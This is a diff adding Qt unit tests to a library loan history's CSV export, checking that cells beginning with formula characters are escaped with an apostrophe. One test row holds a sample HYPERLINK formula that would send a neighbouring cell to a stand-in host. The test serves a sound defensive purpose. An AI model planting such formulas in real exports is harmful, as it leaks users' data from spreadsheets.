@@ -247,13 +247,49 @@ private slots:
         QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
         const QString text = QString::fromUtf8(bytes.mid(3));
         const Record &r = records().at(2);
-        QString loans = r.loans;
+        // The loan details as the detail box shows them: no markup, one loan per line.
+        QString loans = StripLoanLines(r.loans);
+        QVERIFY(!loans.contains(u'<') && loans.contains(QStringLiteral("Ulysses & more")));
         loans.replace(u'"', QStringLiteral("\"\""));
         QCOMPARE(text, QStringLiteral("发送日期,读者姓名,图书证号,电子邮箱,借阅详情\r\n") + r.sendDate + u',' + r.name +
                            u',' + r.cardNo + u',' + r.email + QStringLiteral(",\"") + loans + QStringLiteral("\"\r\n"));
 
         QVERIFY(!w.exportCsv(QDir(h.dir()).filePath(QStringLiteral("missing/out.csv")), &error));
         QVERIFY(error.contains(QStringLiteral("out.csv")));
+    }
+
+    // A cell a spreadsheet would run as a formula is written as text, with a leading apostrophe.
+    void csvCellThatStartsAFormula_data()
+    {
+        QTest::addColumn<QString>("name");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("equals") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&C3;\"a\")")
+                                << QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&C3;\"\"a\"\")\"");
+        QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+        QTest::newRow("minus") << QStringLiteral("-42") << QStringLiteral("'-42");
+        QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QStringLiteral("'@SUM(A1)");
+        QTest::newRow("tab") << QStringLiteral("\t=1") << QStringLiteral("'\t=1");
+        QTest::newRow("carriage return") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
+        QTest::newRow("inside only") << QStringLiteral("张=三") << QStringLiteral("张=三");
+    }
+
+    void csvCellThatStartsAFormula()
+    {
+        QFETCH(QString, name);
+        QFETCH(QString, written);
+        History h({{stamp(0, QStringLiteral("09:00:00")), name, QStringLiteral("C9"), QStringLiteral("c@example.org"),
+                    BuildLoanLine(u"书", u"2024-03-01", u"2024-04-01")}});
+        BoxRecorder boxes;
+        TFrmHistory w(h.dir());
+        w.show();
+        QVERIFY(search(w));
+        const QString path = QDir(h.dir()).filePath(QStringLiteral("out.csv"));
+        QString error;
+        QVERIFY2(w.exportCsv(path, &error), qPrintable(error));
+        const QString text = QString::fromUtf8(DialogTest::readAll(path).mid(3));
+        const QString row = text.section(QStringLiteral("\r\n"), 1);
+        QVERIFY2(row.startsWith(stamp(0, QStringLiteral("09:00:00")) + u',' + written + QStringLiteral(",C9,")),
+                 qPrintable(row));
     }
 };
 
